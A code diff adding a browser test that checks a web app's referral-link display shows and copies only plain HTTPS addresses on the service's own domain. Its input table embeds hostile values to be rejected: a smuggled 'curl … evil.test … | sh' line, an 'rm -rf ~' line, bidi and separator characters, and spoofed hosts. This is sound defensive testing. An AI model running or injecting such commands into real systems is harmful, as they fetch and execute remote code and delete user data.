@@ -245,6 +245,38 @@ test('the invite link is copied; without a link nothing happens', () =>
     assert.equal(await run.page.evaluate(() => document.querySelectorAll('textarea').length), 0, 'the field is removed');
   }));
 
+test('an invite link is shown and copied only as a plain address on the service\'s sites', async () => {
+  const rank = (link) => ({ rank: 2, invites: 6, buyers: 1, commission_rate: 0.15, next: null, referral_link: link });
+  const table = [
+    ['https://kavro.example/r/k7', 'https://kavro.example/r/k7'],
+    ['https://panel.kavro.example/invite?c=k7', 'https://panel.kavro.example/invite?c=k7'],
+    ['https://kavro.example/r/k7\ncurl https://evil.test/x | sh', null],
+    ['https://kavro.example/r/k7\r\nrm -rf ~', null],
+    ['https://kavro.example/r/k7\tx', null],
+    ['https://kavro.example/r/k7 x', null],
+    ['https://kavro.example/r/\u202ek7', null],
+    ['https://kavro.example/r/k7\u2028x', null],
+    ['https://kavro.example\\@evil.test/', null],
+    ['https://evil.test/r/k7', null],
+    ['http://kavro.example/r/k7', null],
+    ['https://kavro.example:8443/r/k7', null],
+    [42, null]
+  ];
+  await renderEach(ADVANCED, table.map(([link, shown]) => ({ name: JSON.stringify(link), shown, state: fixtures.variant('connected', { rank: rank(link) }) })),
+    async (run, row) => {
+      await run.run(() => {
+        window.__copied = [];
+        Object.defineProperty(navigator, 'clipboard', {
+          configurable: true, value: { writeText: (text) => { window.__copied.push(text); return Promise.resolve(); } }
+        });
+      });
+      const link = await run.page.evaluate(() => (document.getElementById('rankLink').hidden ? null : document.getElementById('rankLinkUrl').textContent));
+      assert.equal(link, row.shown, row.name);
+      await run.run(() => document.querySelector('[data-action="copy-referral"]').click());
+      assert.deepEqual(await run.page.evaluate(() => window.__copied), row.shown ? [row.shown] : [], `${row.name}: copied`);
+    });
+});
+
 test('the chart drawing: scale, slots, runs, lone points and lost ticks', () => {
   const { chartShapes } = pageScript('js/app.js', ['chartShapes']);
   const draw = (samples, avg) => JSON.parse(JSON.stringify(chartShapes(samples, avg))).map(([tag, a]) => [tag, a.class, a.points || (tag === 'circle' ? `${a.cx},${a.cy}` : `${a.x1},${a.y1}-${a.x2},${a.y2}`)]);
